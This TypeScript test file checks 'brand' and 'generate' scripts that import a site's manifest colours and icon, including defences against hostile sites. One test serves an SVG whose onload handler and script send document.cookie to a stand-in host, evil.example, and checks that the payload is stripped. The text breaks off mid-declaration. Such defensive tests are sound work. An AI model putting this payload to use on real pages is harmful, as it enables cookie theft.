/*
 * Runs the brand and generate scripts as child Node processes against an HTTPS server on loopback,
 * then checks their exit status, their output and the files they leave in a throwaway project
 * folder. A typical test assigns `site`, makes a project, runs brand with that folder as its
 * working directory, and reads identity.json and the mark back. The server looks routes up in the
 * shared `site` variable at request time, so these tests have to run one after another. The ports
 * and origins exist only once beforeAll has run, while the case tables are built earlier, which is
 * why the tables hold them inside functions. The last group calls two parsing functions directly
 * and asks nothing of the server.
 */
import { spawn, spawnSync } from 'node:child_process';
import { cpSync, existsSync, mkdirSync, mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import type { IncomingMessage, ServerResponse } from 'node:http';
import { createServer, type Server } from 'node:https';
import { createServer as createNetServer, type AddressInfo } from 'node:net';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { PNG } from 'pngjs';
import { afterAll, afterEach, beforeAll, describe, expect, it } from 'vitest';
import { ensureCertificate } from '../../kit/certificate.mjs';
import { manifestLink, svgIcon } from '../../scripts/identity/brand.mjs';
import { checkIdentity } from '../../scripts/identity/identity.mjs';
import { markSvg, readMark } from '../../scripts/identity/make-icons.mjs';

/**
 * The scripts and the project's own mark are read from the repository, while the children run with
 * a temporary project as their working directory, so what brand writes lands there and not in the
 * repository.
 */
const root = join(__dirname, '..', '..');
/**
 * Created as the module loads, not in beforeAll, because a describe body further down writes files
 * into it while the tests are still being collected.
 */
const out = mkdtempSync(join(tmpdir(), 'zentrivo-brand-'));
const caFile = join(out, 'ca.pem');

// The site, on loopback only: path -> [content type, body], a status of its own, or a handler.
type Handler = (request: IncomingMessage, response: ServerResponse) => void;
/**
 * Keys are matched against the whole request URL, query included, so a route for
 * '/maskable.png?v=2' does not answer '/maskable.png'. Tests replace the whole object instead of
 * adding to it, so no route is left over from the test before.
 */
let site: Record<string, [string, string | Buffer] | number | Handler> = {};
let server: Server;
/**
 * Empty until beforeAll fills it in. A template string in an it.each table that read it directly
 * would be built from the empty value, so the tables wrap it in a function that runs later.
 */
let origin = '';
// The same site under another origin: the loopback address's other name.
let otherOrigin = '';
// A port nothing listens on: taken, then let go.
let closedPort = 0;
// Responses left hanging, ended when the test is over.
const hanging: ServerResponse[] = [];

// The order matters: the certificate has to exist before the server can start, and the port is
// known only after listen has called back.
beforeAll(async () => {
  const { cert, key } = await ensureCertificate(join(out, 'cert'));
  // The server's own certificate doubles as the CA file. It is self-signed, so a child that is
  // told to trust it can verify the connection.
  writeFileSync(caFile, cert);
  server = createServer({ cert, key }, (request, response) => {
    // A path that `site` does not name becomes the number 404 and goes down the same branch as a
    // route given as a bare status.
    const page = site[request.url ?? '/'] ?? 404;
    if (typeof page === 'function') page(request, response);
    else if (typeof page === 'number') response.writeHead(page).end();
    else response.writeHead(200, { 'Content-Type': page[0] }).end(page[1]);
  });
  // Port 0 lets the system pick a free port, so parallel runs do not collide, and expected
  // messages match ports with a digit pattern or with `origin`.
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const port = (server.address() as AddressInfo).port;
  origin = `https://127.0.0.1:${port}`;
  // Same server and port, but a different host name makes it a different origin. A resource asked
  // for here would really be answered, so a refusal in a test comes from the origin check and not
  // from a failed request.
  otherOrigin = `https://localhost:${port}`;
  // Closing the probe before any test starts is what makes a later connection to its port fail
  // with ECONNREFUSED, the code one of the expected messages names.
  const probe = createNetServer();
  await new Promise<void>((resolve) => probe.listen(0, '127.0.0.1', resolve));
  closedPort = (probe.address() as AddressInfo).port;
  await new Promise((resolve) => probe.close(resolve));
});
afterEach(() => {
  // splice(0) empties the list as it hands the responses over, so each one is destroyed once and
  // the next test starts with an empty list.
  for (const response of hanging.splice(0)) response.destroy();
});
afterAll(async () => {
  // server.close calls back only when no connection is left, so the open ones are cut first;
  // otherwise an unfinished one could hold up the end of the run.
  server.closeAllConnections();
  await new Promise((resolve) => server.close(resolve));
  rmSync(out, { recursive: true, force: true });
});

/**
 * Holds exactly one "/>" and one "<circle". Later tests insert attributes by replacing those
 * strings, which changes the first match only.
 */
const MARK =
  '<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 10 10"><circle cx="5" cy="5" r="5" fill="#F2C14E"/></svg>';
/**
 * The cast keeps the pair a tuple; a plain array literal would be inferred as string[] and would
 * not fit the type of `site`.
 */
const page = (head: string) =>
  ['text/html', `<!doctype html><html><head>${head}</head><body>Tours</body></html>`] as [string, string];
const manifest = (body: Record<string, unknown>) =>
  ['application/manifest+json', JSON.stringify(body)] as [string, string];
const svg = (body: string) => ['image/svg+xml', body] as [string, string];
/** A PNG of a white disk on chocolate, as a maskable icon draws its own background to the edges. */
function pngOf(width: number, height: number): Buffer {
  const png = new PNG({ width, height });
  for (let y = 0; y < height; y++) {
    for (let x = 0; x < width; x++) {
      // The radius is 0.3 of the width: at 512 px that is 153.6 px around (256, 256), so the disk
      // spans 60 % of the image and the rest is background.
      const disk = (x - width / 2) ** 2 + (y - height / 2) ** 2 < (0.3 * width) ** 2;
      // Pixels lie row by row, four bytes each in RGBA order. In a 96 px wide image the pixel at x
      // = 1, y = 1 starts at byte (1 * 96 + 1) * 4 = 388.
      png.data.set(disk ? [255, 255, 255, 255] : [210, 105, 30, 255], (y * width + x) * 4);
    }
  }
  return PNG.sync.write(png);
}
/**
 * The target is a function called at each request, because the case tables that use this are built
 * before the server has a port.
 */
const redirect =
  (to: () => string, status = 302): Handler =>
  (_request, response) =>
    response.writeHead(status, { Location: to() }).end();
/**
 * The base manifest that tests spread and override. Its PNG icon is listed first but `linked`
 * serves no such path, so a case that leaves only that icon gets a 404. The query in start_url is
 * there to bring out the note about where the app starts.
 */
const ACME = {
  name: 'Acme Tours and Travel',
  short_name: 'Acme Tours',
  start_url: '/?source=pwa',
  theme_color: '#2e7d32',
  background_color: '#0B1F14',
  icons: [
    { src: '/icon-192.png', sizes: '192x192', type: 'image/png' },
    { src: '/mark.svg', sizes: 'any', type: 'image/svg+xml' },
  ],
};
/**
 * The smallest complete site: a page, the manifest it links and an SVG mark. The body need not
 * list /mark.svg; the route is served either way.
 */
const linked = (body: Record<string, unknown>, mark = MARK) => ({
  '/': page('<link rel="manifest" href="/m.json">'),
  '/m.json': manifest(body),
  '/mark.svg': svg(mark),
});

// The identity a site owner starts from, whatever the project ships.
const BEFORE = {
  label: 'Before',
  host: 'before.example',
  appId: 'example.before.app',
  theme: { primary: '#2196F3', primaryDark: '#1976D2' },
  splash: '#121212',
};
/**
 * Kept as the exact text, so that a test can show the file was not rewritten at all; comparing
 * parsed objects would miss a rewrite that changed only the layout.
 */
const shipped = JSON.stringify(BEFORE, null, 2) + '\n';

/**
 * Gives each project a folder name of its own, so what one run writes is not seen by another test.
 * The folders stay until afterAll removes the whole temporary directory.
 */
let projects = 0;
/** A project folder with an identity.json and the project's mark. */
function project(): string {
  const dir = join(out, `project-${++projects}`);
  mkdirSync(join(dir, 'assets-src'), { recursive: true });
  writeFileSync(join(dir, 'identity.json'), shipped);
  cpSync(join(root, 'assets-src', 'mark.svg'), join(dir, 'assets-src', 'mark.svg'));
  return dir;
}

/** Runs `npm run generate` in `dir`, as the owner would after brand. */
const generateIn = (dir: string) =>
  spawnSync(process.execPath, [join(root, 'scripts', 'identity', 'generate.mjs')], { cwd: dir, encoding: 'utf8' });

/**
 * Runs `npm run brand -- …` in `dir`, with `input` typed in and then the input closed; the loopback
 * site's certificate is trusted unless `trusted` is false.
 */
function brand(
  dir: string,
  args: string[],
  input = '',
  trusted = true,
): Promise<{ status: number | null; stdout: string; stderr: string }> {
  // The child has to run asynchronously. The server that answers it lives in this same process, so
  // spawnSync would block the event loop and the child's requests would wait for a reply that
  // cannot come.
  return new Promise((resolve) => {
    const env: NodeJS.ProcessEnv = { ...process.env, NODE_EXTRA_CA_CERTS: trusted ? caFile : undefined };
    // Takes the variable out altogether, so the child gets no extra CA even when the environment
    // this test run was started in sets one.
    if (!trusted) delete env.NODE_EXTRA_CA_CERTS;
    const child = spawn(process.execPath, [join(root, 'scripts', 'identity', 'brand.mjs'), ...args], { cwd: dir, env });
    let [stdout, stderr] = ['', ''];
    child.stdout.on('data', (chunk: Buffer) => (stdout += chunk.toString()));
    child.stderr.on('data', (chunk: Buffer) => (stderr += chunk.toString()));
    // Waits for 'close' and not 'exit', because 'close' comes after the output streams have ended,
    // so stdout and stderr are complete. The status is null if a signal ended the child.
    child.on('close', (status) => resolve({ status, stdout, stderr }));
    // Writes the answer and closes the input in one step. With the default empty string the child
    // sees the end of input at once, which is the case where no answer is ever given.
    child.stdin.end(input);
  });
}

/**
 * The text every new project starts with; a mark still equal to it means that brand left the file
 * alone.
 */
const shippedMark = readFileSync(join(root, 'assets-src', 'mark.svg'), 'utf8');
/**
 * Reads the file afresh at each call, so the result reflects the latest run and not an earlier
 * one.
 */
const identityIn = (dir: string) =>
  JSON.parse(readFileSync(join(dir, 'identity.json'), 'utf8')) as Record<string, unknown>;
const markIn = (dir: string) => readFileSync(join(dir, 'assets-src', 'mark.svg'), 'utf8');

// Each case starts Node and reaches a server: seconds on a busy machine.
describe('npm run brand', { timeout: 30_000 }, () => {
  it('proposes the identity from the manifest the page links, and writes it with --yes', async () => {
    // The page has an icon link before the manifest link, and the manifest link puts href before
    // rel, so neither the first link nor a fixed attribute order leads to the right answer.
    site = {
      '/': page(`<link rel="icon" href="/favicon.ico"><link href="/app.webmanifest" rel="manifest">`),
      '/app.webmanifest': manifest(ACME),
      '/mark.svg': svg(MARK),
    };
    const dir = project();
    const result = await brand(dir, [`${origin}/`, '--yes']);
    expect(result.status, result.stderr).toBe(0);
    expect(result.stdout).toContain(`From ${origin}/app.webmanifest:`);
    expect(result.stdout).toContain('label: "Before" -> "Acme Tours"');
    expect(result.stdout).toContain(`mark: assets-src/mark.svg <- ${origin}/mark.svg`);
    expect(result.stdout).toContain(
      `note: the manifest starts at ${origin}/?source=pwa; the app always starts at ${origin}/`,
    );
    expect(result.stdout).toMatch(/note: appId stays example\.before\.app/);
    expect(result.stdout).toMatch(/Now run npm run generate/);
    const written = identityIn(dir);
    expect(written).toEqual({
      label: 'Acme Tours',
      host: origin.slice(8),
      appId: 'example.before.app',
      // the dark shade the owner set stays, and the line says so
      theme: { primary: '#2E7D32', primaryDark: '#1976D2' },
      splash: '#0B1F14',
    });
    expect(result.stdout).toContain(
      'note: theme.primaryDark stays "#1976D2": the site proposes no dark shade; remove it to have one derived from the new primary',
    );
    // The saved mark is not the site's file byte for byte but what markSvg writes from the shapes
    // readMark found, so the expected text is made the same way.
    expect(markIn(dir)).toBe(markSvg(readMark(MARK)));
  });

  it('keeps what the owner set that the site does not propose, and the theme whole when its colour is the same', async () => {
    site = linked({ ...ACME, theme_color: '#e91e63' });
    const dir = project();
    // Starts from a theme without primaryDark but with an accent, plus a plate: two values the
    // manifest has no field for, and which therefore have to survive the change of colour.
    writeFileSync(
      join(dir, 'identity.json'),
      JSON.stringify({ ...BEFORE, theme: { primary: '#2196F3', accent: 'tomato' }, plate: '#FFFFFF' }),
    );
    const changed = await brand(dir, [`${origin}/`, '--yes']);
    expect(changed.status, changed.stderr).toBe(0);
    expect(identityIn(dir)).toMatchObject({ theme: { primary: '#E91E63', accent: 'tomato' }, plate: '#FFFFFF' });
    expect(changed.stdout).toContain('note: theme.accent stays "tomato": the site proposes no accent');
    // the derived dark shade follows the new colour
    expect(checkIdentity(identityIn(dir)).identity.theme.primaryDark).toBe('#FFC2185B');

    // The same colour written another way proposes no change, and keeps the theme as written.
    site = linked({ ...ACME, theme_color: 'rgb(233, 30, 99)' });
    const again = await brand(dir, [`${origin}/`, '--yes']);
    expect(again.stdout).not.toContain('theme:');
    expect(again.stdout).not.toContain('theme.accent stays');
    expect(identityIn(dir)).toMatchObject({ theme: { primary: '#E91E63', accent: 'tomato' } });
  });

  it("takes CSS colours and a mark with groups, transforms and a use, and generate then makes the app's files", async () => {
    // Each shape tests another kind of nesting: a rect under a translated group, a rect under a
    // rotated group, and a circle that sits in defs and is drawn only through the use.
    const editorMark =
      '<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" viewBox="0 0 100 100">' +
      '<defs><circle id="dot" r="8" fill="gold"/></defs>' +
      '<g id="Layer_1"><g transform="translate(10,10)"><rect width="80" height="30" fill="saddlebrown"/></g>' +
      '<g transform="rotate(45 50 70)"><rect x="35" y="55" width="30" height="30" fill="#fff"/></g>' +
      '<use xlink:href="#dot" x="50" y="25"/></g></svg>';
    site = linked({ ...ACME, theme_color: 'saddlebrown', background_color: 'rgb(20 12 5)' }, editorMark);
    const dir = project();
    const result = await brand(dir, [`${origin}/`, '--yes']);
    expect(result.status, result.stderr).toBe(0);
    // saddlebrown is 139, 69, 19, or 8B 45 13 in hex, and 20, 12, 5 is 14 0C 05. Opaque colours
    // are stored as upper-case hex, however the manifest wrote them.
    expect(identityIn(dir)).toMatchObject({ theme: { primary: '#8B4513' }, splash: '#140C05' });
    const saved = markIn(dir);
    expect(saved).not.toMatch(/<g|<use|transform/);
    // The order of the fills is the drawing order. Gold comes last, although its circle is defined
    // first, because it is drawn where the use stands.
    expect(readMark(saved).paths.map((p) => p.fill)).toEqual(['#8B4513', '#FFFFFF', '#FFD700']);
    const generate = generateIn(dir);
    expect(generate.status, generate.stderr).toBe(0);
    expect(readFileSync(join(dir, 'App_Resources/Android/src/main/res/values/colors.xml'), 'utf8')).toContain(
      '<color name="ns_primary">#8B4513</color>',
    );
  });

  it("writes a manifest's hex with alpha so that generate reads the colour the site meant", async () => {
    // CSS reads #D2691ECC alpha last: chocolate at 80 %. Android's resources read it alpha first: a purple.
    site = linked({ ...ACME, theme_color: '#D2691ECC' });
    const dir = project();
    const result = await brand(dir, [`${origin}/`, '--yes']);
    expect(result.status, result.stderr).toBe(0);
    // D2, 69 and 1E are 210, 105 and 30, and CC is 204 of 255, which is 80 %. The rgb() form names
    // its alpha outright, so it cannot be read in the wrong order; generate then puts CC in front
    // for Android.
    expect(identityIn(dir)).toMatchObject({ theme: { primary: 'rgb(210 105 30 / 80%)' } });
    const generate = generateIn(dir);
    expect(generate.status, generate.stderr).toBe(0);
    expect(readFileSync(join(dir, 'App_Resources/Android/src/main/res/values/colors.xml'), 'utf8')).toContain(
      '<color name="ns_primary">#CCD2691E</color>',
    );
  });

  it('takes the host from the page when the manifest gives no start address, and asks before writing', async () => {
    site = {
      '/': page(`<link rel="manifest" href="m.json">`),
      '/m.json': manifest({ name: 'Acme', theme_color: '#123' }),
    };
    const dir = project();
    // Without --yes brand asks first. A refusal is a normal outcome, so the status is 0 and the
    // file keeps its exact text.
    const declined = await brand(dir, [`${origin}/`], 'n\n');
    expect(declined.status, declined.stderr).toBe(0);
    expect(declined.stdout).toContain(`host: "before.example" -> "${origin.slice(8)}"`);
    expect(declined.stdout).toContain('Write identity.json? [y/N]');
    expect(declined.stdout).toContain('Nothing written.');
    expect(readFileSync(join(dir, 'identity.json'), 'utf8')).toBe(shipped);

    // The same project can be used again because the refused run left it untouched. The short
    // colour #123 doubles each digit to #112233.
    const accepted = await brand(dir, [`${origin}/`], 'y\n');
    expect(accepted.status, accepted.stderr).toBe(0);
    expect(identityIn(dir)).toMatchObject({ label: 'Acme', host: origin.slice(8), theme: { primary: '#112233' } });
  });

  it('says nothing was written when the input ends before an answer, and fails', async () => {
    site = linked(ACME);
    const dir = project();
    // An input that ends is not taken as a "no": the run fails with status 1, so a script that
    // forgot --yes notices that nothing was written.
    const result = await brand(dir, [`${origin}/`], '');
    expect(result.status).toBe(1);
    expect(result.stdout).toContain(
      'Nothing written: the input ended before an answer; run with --yes to write without asking.',
    );
    expect(readFileSync(join(dir, 'identity.json'), 'utf8')).toBe(shipped);
  });

  // Each row ends in a note that must appear on stdout, not an error: an icon that cannot be used
  // costs only the mark. The m flag lets $ match at the end of that line inside the longer output.
  it.each([
    [
      'lists only a PNG icon that is not there',
      { ...ACME, icons: [ACME.icons[0]] },
      /mark\.svg stays: .*\/icon-192\.png: .*\/icon-192\.png answered 404 for its icon$/m,
    ],
    [
      'lists only a PNG icon too small for the icons',
      { ...ACME, icons: [{ src: '/small.png', sizes: '96x96', type: 'image/png' }] },
      /mark\.svg stays: .*\/small\.png: 96 × 96 px is too small: .* give one of at least \d+ px across, or an SVG/,
    ],
    ['lists no icon at all', { ...ACME, icons: [] }, /mark\.svg stays: the manifest lists no SVG, PNG or WebP icon$/m],
    [
      'lists an SVG the vector icons cannot show',
      ACME,
      /mark\.svg stays: .*\/mark\.svg: <circle> #1 has a stroke: turn it into a filled shape/,
    ],
    [
      'lists an SVG icon on another site',
      { ...ACME, icons: [{ src: 'https://elsewhere.example/mark.svg', type: 'image/svg+xml' }] },
      /mark\.svg stays: the SVG icon https:\/\/elsewhere\.example\/mark\.svg is not on the page's site/,
    ],
    [
      'lists an SVG icon that is not there',
      { ...ACME, icons: [{ src: '/gone.svg', type: 'image/svg+xml' }] },
      /mark\.svg stays: .*\/gone\.svg: .*\/gone\.svg answered 404 for its SVG icon$/m,
    ],
  ])('keeps the mark when the manifest %s, says why, and proposes the rest', async (_name, body, note) => {
    // The replacement puts a stroke on the circle of the served mark. Only the row that passes
    // ACME unchanged lists that file, so the other rows fail for their own reasons. The 96 px
    // image is a valid PNG, so size is the only thing against it.
    site = { ...linked(body, MARK.replace('/>', ' stroke="#000"/>')), '/small.png': ['image/png', pngOf(96, 96)] };
    const dir = project();
    const result = await brand(dir, [`${origin}/`, '--yes']);
    expect(result.status, result.stderr).toBe(0);
    expect(result.stdout).toMatch(note);
    expect(markIn(dir)).toBe(shippedMark);
    expect(identityIn(dir).label).toBe('Acme Tours');
  });

  it('takes the best bitmap icon of a manifest without an SVG, maskable first, and generate draws the icons from it', async () => {
    // Kept in a variable so that the same image can be served and later compared with what was
    // saved.
    const maskable = pngOf(512, 512);
    // The 1024 px icon is larger, yet the 512 px maskable one has to win. Only the maskable icon
    // has a route, so choosing either of the others would end in a 404 and leave the mark as it
    // was.
    site = {
      ...linked({
        ...ACME,
        icons: [
          { src: '/icon-192.png', sizes: '192x192', type: 'image/png' },
          { src: '/any-1024.png', sizes: '1024x1024', type: 'image/png', purpose: 'any' },
          { src: '/maskable.png?v=2', sizes: '512x512', type: 'image/png', purpose: 'maskable' },
        ],
      }),
      '/maskable.png?v=2': ['image/png', maskable],
    };
    const dir = project();
    const result = await brand(dir, [`${origin}/`, '--yes']);
    expect(result.status, result.stderr).toBe(0);
    expect(result.stdout).toContain(`mark: assets-src/mark-maskable.png <- ${origin}/maskable.png?v=2`);
    expect(result.stdout).toContain('Wrote identity.json and assets-src/mark-maskable.png.');
    // saved as its pixels, and the SVG mark it replaces is gone
    const saved = PNG.sync.read(readFileSync(join(dir, 'assets-src', 'mark-maskable.png')));
    // Compares decoded pixels and not file bytes, since the same picture can be encoded as
    // different PNG files.
    expect(Buffer.from(saved.data).equals(Buffer.from(PNG.sync.read(maskable).data))).toBe(true);
    expect(existsSync(join(dir, 'assets-src', 'mark.svg'))).toBe(false);
    const generate = generateIn(dir);
    expect(generate.status, generate.stderr).toBe(0);
    expect(generate.stderr).toMatch(
      /^note: assets-src\/mark-maskable\.png is a bitmap of 512 × 512 px, drawn for masks/m,
    );
    expect(
      existsSync(join(dir, 'App_Resources/Android/src/main/res/drawable-xxxhdpi/ic_launcher_foreground.png')),
    ).toBe(true);
  });

  it('skips each manifest value the identity cannot take, with a line, and proposes the rest', async () => {
    // Four values fail for four different reasons, while the icons stay usable, so the test can
    // tell skipping one value from giving up on the manifest.
    site = linked({
      ...ACME,
      short_name: 'Acme\nTours',
      theme_color: 'not-a-colour',
      background_color: 'rgb(255 255 255 / 50%)',
      start_url: 'http://tours.acme.example/',
    });
    const dir = project();
    const result = await brand(dir, [`${origin}/`, '--yes']);
    expect(result.status, result.stderr).toBe(0);
    // Splitting on newlines works only because the newline inside short_name is printed as an
    // escape; printed raw, it would cut its note in two and the match would fail.
    const notes = result.stdout.split('\n').filter((line) => line.startsWith('note: '));
    expect(notes).toEqual(
      expect.arrayContaining([
        'note: label stays "Before": the manifest\'s short_name "Acme\\nTours" must be one line, with no control characters',
        'note: theme stays {"primary":"#2196F3","primaryDark":"#1976D2"}: the manifest\'s theme_color "not-a-colour" is not a CSS colour',
        'note: splash stays "#121212": the manifest\'s background_color "rgb(255 255 255 / 50%)" is translucent: the splash must be opaque',
        `note: the manifest's start_url http://tours.acme.example/ is not on the page's site (${origin}), so it is ignored`,
      ]),
    );
    // Of the identity only the host changes. With start_url ignored it comes from the page's own
    // address, as it does when the manifest gives none.
    expect(identityIn(dir)).toEqual({ ...BEFORE, host: origin.slice(8) });
    expect(markIn(dir)).toBe(markSvg(readMark(MARK)));
  });

  // The addresses are functions because `origin` and `closedPort` are set later than this table.
  // Most messages are anchored with ^ or $, so extra text on that side of the line fails the test.
  it.each([
    [
      'an address that is not https',
      () => 'http://127.0.0.1:8443/shop',
      {},
      /^http:\/\/127\.0\.0\.1:8443\/shop is not an https address; the app only opens https: write it as https:\/\/127\.0\.0\.1:8443\/shop$/,
    ],
    [
      'an address without a scheme',
      () => 'localhost:8443',
      {},
      /^localhost:8443 has no scheme: write it as https:\/\/localhost:8443\/$/,
    ],
    [
      'a site that cannot be reached',
      () => `https://127.0.0.1:${closedPort}/`,
      {},
      /^Could not reach https:\/\/127\.0\.0\.1:\d+\/ for its page: nothing answers at 127\.0\.0\.1:\d+ \(ECONNREFUSED\): check that the site is up and serves HTTPS on port \d+$/,
    ],
    [
      // fetch refuses the port before it connects, as the web view would
      'a site on a port browsers refuse',
      () => 'https://127.0.0.1:6000/',
      {},
      /^Could not reach https:\/\/127\.0\.0\.1:6000\/ for its page: port 6000 is one browsers refuse to open .*: serve the site on another port, such as 443 or 8443$/,
    ],
    ['a page that is not there', () => `${origin}/gone`, {}, /answered 404 for its page$/],
    [
      'a page without a manifest',
      () => `${origin}/`,
      { '/': page('<!-- <link rel="manifest" href="/m.json"> -->') },
      /links no web app manifest/,
    ],
    [
      'a manifest that is not there',
      () => `${origin}/`,
      { '/': page('<link rel="manifest" href="/m.json">') },
      /\/m\.json answered 404 for its web app manifest$/,
    ],
    [
      'a manifest that is not JSON',
      () => `${origin}/`,
      {
        '/': page('<link rel="manifest" href="/m.json">'),
        '/m.json': ['application/json', '{ name: Acme }'] as [string, string],
      },
      /\/m\.json is not JSON/,
    ],
  ])('stops on %s with one line and writes nothing', async (_name, address, pages, message) => {
    site = pages;
    const dir = project();
    const result = await brand(dir, [address(), '--yes']);
    expect(result.status).toBe(1);
    expect(result.stderr.trim()).toMatch(message);
    // Holds the error to a single line, so a stack trace or a second message would fail here even
    // if the expected text were in it.
    expect(result.stderr.trim().split('\n')).toHaveLength(1);
    expect(readFileSync(join(dir, 'identity.json'), 'utf8')).toBe(shipped);
  });

  it('says how to trust a private CA when the certificate is not from a known authority', async () => {
    site = linked(ACME);
    const dir = project();
    // The last argument leaves the CA file out, so the child meets the self-signed certificate
    // with nothing but Node's own list of authorities.
    const result = await brand(dir, [`${origin}/`, '--yes'], '', false);
    expect(result.status).toBe(1);
    expect(result.stderr.trim()).toBe(
      `Could not reach ${origin}/ for its page: its certificate is not from an authority Node trusts ` +
        '(DEPTH_ZERO_SELF_SIGNED_CERT); for a site on a private or self-signed CA, trust that CA for the run: ' +
        `NODE_EXTRA_CA_CERTS=/path/to/ca.pem npm run brand -- ${origin}/`,
    );
    expect(readFileSync(join(dir, 'identity.json'), 'utf8')).toBe(shipped);
  });
});

describe('npm run brand, led astray by the site', { timeout: 30_000 }, () => {
  // One byte over the cap: 1,048,576 + 1 one-byte characters, so a limit that was off by one would
  // let it through.
  const big = 'x'.repeat(1024 * 1024 + 1);
  it.each([
    [
      'a redirect through plain http',
      {
        '/redir': redirect(() => `http://127.0.0.1:${closedPort}/hop`),
        '/page': page('<link rel="manifest" href="/m.json">'),
      },
      '/redir',
      /^https:\/\/127\.0\.0\.1:\d+\/redir sent its page on to http:\/\/127\.0\.0\.1:\d+\/hop, which is not https; the app only opens https$/,
    ],
    [
      "a manifest's redirect through plain http",
      { '/': page('<link rel="manifest" href="/m.json">'), '/m.json': redirect(() => 'http://127.0.0.1/m.json', 301) },
      '/',
      /\/m\.json sent its web app manifest on to http:\/\/127\.0\.0\.1\/m\.json, which is not https/,
    ],
    [
      'redirects without end',
      { '/loop': redirect(() => `${origin}/loop`, 307) },
      '/loop',
      /^https:\/\/127\.0\.0\.1:\d+\/loop sent its page on more than 5 times; give the address it ends at$/,
    ],
    [
      'a page larger than 1 MiB',
      { '/': ['text/html', big] as [string, string] },
      '/',
      /^https:\/\/127\.0\.0\.1:\d+\/ sent more than 1 MiB for its page; that is not its page$/,
    ],
    [
      'a manifest larger than 1 MiB, sent without a length',
      {
        '/': page('<link rel="manifest" href="/m.json">'),
        '/m.json': (_request: IncomingMessage, response: ServerResponse) => {
          // With no Content-Length set, the size cannot be refused from the headers and has to be
          // counted as the body arrives. Three pieces of 512 KiB make 1.5 MiB, so the cap is
          // passed in the third.
          response.writeHead(200, { 'Content-Type': 'application/json' });
          // written in pieces, so that no length is announced and the cap is met while reading
          for (let i = 0; i < 3; i++) response.write(' '.repeat(512 * 1024));
          // Spaces followed by {} are valid JSON, so the refusal can only come from the size and
          // not from parsing.
          response.end('{}');
        },
      },
      '/',
      /\/m\.json sent more than 1 MiB for its web app manifest/,
    ],
    [
      'a page that starts and never ends',
      {
        '/': (_request: IncomingMessage, response: ServerResponse) => {
          // The headers and the first bytes arrive at once and then nothing more, so a time limit
          // that stopped at the headers would not end this run.
          response.writeHead(200, { 'Content-Type': 'text/html' });
          response.write('<!doctype html><html><head>');
          // Kept so that afterEach can destroy it; nothing else ends this response on the server's
          // side.
          hanging.push(response);
        },
      },
      '/',
      /^https:\/\/127\.0\.0\.1:\d+\/ did not send its page within 0\.5 s; try again, or give more with --timeout$/,
    ],
  ])('stops on %s with one line and writes nothing', async (_name, pages, path, message) => {
    site = pages;
    const dir = project();
    // Half a second keeps the page that never ends from slowing the suite. The expected message
    // names the same 0.5 s, so the two have to change together.
    const result = await brand(dir, [`${origin}${path}`, '--yes', '--timeout', '0.5']);
    expect(result.status).toBe(1);
    expect(result.stderr.trim()).toMatch(message);
    expect(result.stderr.trim().split('\n')).toHaveLength(1);
    expect(readFileSync(join(dir, 'identity.json'), 'utf8')).toBe(shipped);
  });

  it('follows https redirects, and takes the host of the page it ends at', async () => {
    site = {
      '/': redirect(() => `${origin}/shop/`, 301),
      '/shop/': page('<link rel="manifest" href="/m.json">'),
      '/m.json': manifest({ short_name: 'Acme' }),
    };
    const dir = project();
    const result = await brand(dir, [`${otherOrigin}/`, '--yes']);
    expect(result.status, result.stderr).toBe(0);
    expect(identityIn(dir)).toMatchObject({ label: 'Acme', host: origin.slice(8) });
  });

  it("takes neither a start address nor a mark from another site than the page's", async () => {
    site = linked({
      ...ACME,
      start_url: 'https://bank.example/',
      icons: [{ src: `${otherOrigin}/mark.svg`, type: 'image/svg+xml' }],
    });
    const dir = project();
    const result = await brand(dir, [`${origin}/`, '--yes']);
    expect(result.status, result.stderr).toBe(0);
    expect(result.stdout).toContain(
      `note: the manifest's start_url https://bank.example/ is not on the page's site (${origin}), so it is ignored`,
    );
    expect(result.stdout).toContain(
      `note: assets-src/mark.svg stays: the SVG icon ${otherOrigin}/mark.svg is not on the page's site`,
    );
    expect(identityIn(dir).host).toBe(origin.slice(8));
    expect(markIn(dir)).toBe(shippedMark);
  });

  it('keeps the mark when its icon is sent on to another site', async () => {
    // The icon's own address is on the page's site; only the redirect leaves it. The target serves
    // a usable SVG, so the refusal is about where the request ends and not about what it returns.
    site = {
      ...linked(ACME),
      '/mark.svg': redirect(() => `${otherOrigin}/elsewhere.svg`),
      '/elsewhere.svg': svg(MARK),
    };
    const dir = project();
    const result = await brand(dir, [`${origin}/`, '--yes']);
    expect(result.status, result.stderr).toBe(0);
    expect(result.stdout).toMatch(
      /note: assets-src\/mark\.svg stays: .*it was sent on to https:\/\/localhost:\d+\/elsewhere\.svg, not on the page's site/,
    );
    expect(markIn(dir)).toBe(shippedMark);
  });

  it('saves the SVG icon as its paths alone: no script, no event attribute', async () => {
    // Draws the very circle of MARK, with a script and event attributes around it, so the saved
    // file can be compared exactly with the one made from plain MARK.
    const hostile =
      '<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" viewBox="0 0 10 10" onload="alert(1)">' +
      '<script>fetch("https://evil.example/?" + document.cookie)</script>' +
      '<circle cx="5" cy="5" r="5" fill="#F2C14E" onclick="alert(2)"/></svg>';
    site = linked(ACME, hostile);
    const dir = project();
    const result = await brand(dir, [`${origin}/`, '--yes']);
    expect(result.status, result.stderr).toBe(0);
    const saved = markIn(dir);
    expect(saved).not.toMatch(/script|onload|onclick|evil|href|use/i);
    expect(saved).toBe(markSvg(readMark(MARK)));
  });
});

// A mark or a page made to read the owner's files or to keep the build busy. Each run is ended here
// once it is over its limit, so that a run that would go on for minutes (or fill the memory) cannot.
describe('npm run brand, given a hostile mark or page', { timeout: 60_000 }, () => {
  // The time a run may take, in seconds. Timed runs are killed only 20 s after it, at 28 s, so two
  // runs in one test still end within the 60 s of the suite and a slow one fails on its measured
  // time.
  const LIMIT_S = 8;
  const secret = join(out, 'secret.svg');
  // The id gives the "#a" reference in the table a real target, so the file could be resolved if
  // it were opened; the refusal is then a rule about references and not a failed lookup.
  writeFileSync(secret, MARK.replace('<circle', '<circle id="a"'));
  const fifo = join(out, 'pipe.svg');
  // Nothing ever writes to this pipe, so a process that opened it for reading would block until it
  // was killed. Finishing in time shows that it was not read.
  spawnSync('mkfifo', [fifo]);
  // Ends with a plain rect that could be used as a mark, so a refusal is due to `body` and not to
  // an empty drawing.
  const hostileMark = (body: string) =>
